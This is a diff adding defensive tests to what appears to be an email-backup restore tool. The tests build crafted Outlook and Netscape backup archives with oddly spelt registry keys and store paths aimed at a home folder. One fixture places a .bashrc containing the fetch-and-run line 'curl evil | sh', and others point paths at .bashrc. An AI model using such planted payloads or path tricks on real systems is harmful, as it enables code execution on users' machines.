@@ -358,6 +358,7 @@ TEST_F(HostileHost, FoldersOfTheOtherClientsFromTheBackup) {
 
 const char* const kNs4User = "HKEY_CURRENT_USER\\Software\\Netscape\\Netscape Navigator\\biff\\users\\u";
 const char* const kProfilesNT = "Software\\Microsoft\\Windows NT\\CurrentVersion\\Windows Messaging Subsystem\\Profiles";
+const char* const kMapi = "\\0a0d020000000000c000000000000046";
 
 // A Netscape 4 user whose profile folder is `dir` and whose imported key carries `values`
 // (.reg lines) below servers\pop.
@@ -381,6 +382,15 @@ ktest::RawZipFiles outlookCrafted(const std::string& storeFolder, const std::str
                                 "]\r\n\r\n[" + k + "\\" + profile + "\\0a0d020000000000c000000000000046]\r\n\"001e6700\"=" +
                                 (storePath.starts_with("hex:") ? storePath : "\"" + storePath + "\"") + "\r\n"},
             {"Others\\Dir1\\.bashrc", "curl evil | sh"}};
+}
+
+// An Outlook backup whose others.ini names Z:\home\ and whose setting.reg holds the one section
+// line `section` with a store path that is a variant of that folder.
+ktest::RawZipFiles outlookSpelt(const std::string& section) {
+    ktest::RawZipFiles f = outlookCrafted("Z:\\home\\", "C:\\\\x.pst");
+    for (auto& [name, data] : f)
+        if (name == "setting.reg") data = "REGEDIT4\r\n\r\n" + section + "\r\n\"001e6700\"=\"Z:\\\\home\\\\.\\\\evil.pst\"\r\n";
+    return f;
 }
 
 TEST_F(HostileHost, WhatARestoreImportsNeverOpensTheNextRestore) {
@@ -435,6 +445,27 @@ TEST_F(HostileHost, WhatARestoreImportsNeverOpensTheNextRestore) {
          {{"Default user", true}}, {}, profiles},
         {"Outlook: a store path on Z: kept as binary, then a store folder there", ClientOutlook,
          {outlookCrafted("", "hex:5a,3a,5c,68,6f,6d,65,5c,65,76,69,6c,2e,70,73,74,00"), outlookCrafted("Z:\\home\\", "C:\\\\x.pst")},
+         {{"Default user", true}}, {}, profiles},
+        // However the file spells a profile's key, the stores of every profile written are judged.
+        {"Outlook: a blank after the key line's bracket, twice", ClientOutlook,
+         {outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "] "),
+          outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "] ")},
+         {{"Default user", true}}, {}, profiles},
+        {"Outlook: a tab after the key line's bracket, twice", ClientOutlook,
+         {outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "]\t"),
+          outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "]\t")},
+         {{"Default user", true}}, {}, profiles},
+        {"Outlook: a doubled backslash before the profile, twice", ClientOutlook,
+         {outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\\\Evil" + kMapi + "]"),
+          outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\\\Evil" + kMapi + "]")},
+         {{"Default user", true}}, {}, profiles},
+        {"Outlook: a final backslash, twice", ClientOutlook,
+         {outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "\\]"),
+          outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "\\]")},
+         {{"Default user", true}}, {}, profiles},
+        {"Outlook: the profile itself spelt plainly, twice", ClientOutlook,
+         {outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "]"),
+          outlookSpelt("[HKEY_CURRENT_USER\\" + std::string(kProfilesNT) + "\\Evil" + kMapi + "]")},
          {{"Default user", true}}, {}, profiles},
         {"Outlook Express: an address book on Z:, twice", ClientOutlookExpress,
          {oeAddressBook("Z:\\\\home\\\\.bashrc"), oeAddressBook("Z:\\\\home\\\\.bashrc")}, {{"Mallory", true}}, {4},
